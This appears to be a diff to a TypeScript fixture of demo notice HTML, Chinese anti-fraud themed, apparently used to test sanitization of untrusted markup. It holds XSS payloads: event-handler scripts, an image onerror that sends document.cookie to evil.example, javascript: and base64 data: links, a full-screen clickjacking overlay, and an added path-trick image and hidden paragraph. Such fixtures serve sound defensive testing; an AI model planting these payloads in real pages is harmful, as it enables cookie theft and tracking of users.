@@ -107,6 +107,10 @@ export const DEMO_NOTICES: readonly DemoNotice[] = [
       ) +
       `<img src="${ANTI_FRAUD}" alt="防范电信诈骗" onerror="alert('图片事件')" onload="document.title='被篡改'">` +
       `<img src="x" onerror="fetch('https://evil.example/steal?c='+document.cookie)">` +
+      // forwarded with the source's own pictures: one hosted on the web, one whose path is another host's
+      `<img src="https://img.fanzha.example.cn/cases/2026-12.png" alt="典型案例">` +
+      `<img src="/\\evil.example/track.png">` +
+      `<p style="margin:-2000px 0 0">请勿向任何陌生账户转账。</p>` +
       `<p>接到可疑电话请<a href="javascript:alert('恶意链接')">点击这里核实</a>，或拨打反诈专线 96110。</p>` +
       `<p><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">查看详细案例</a></p>` +
       `<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:url(https://evil.example/pixel.gif)" onclick="alert('遮罩')">点击领取补贴</div>` +
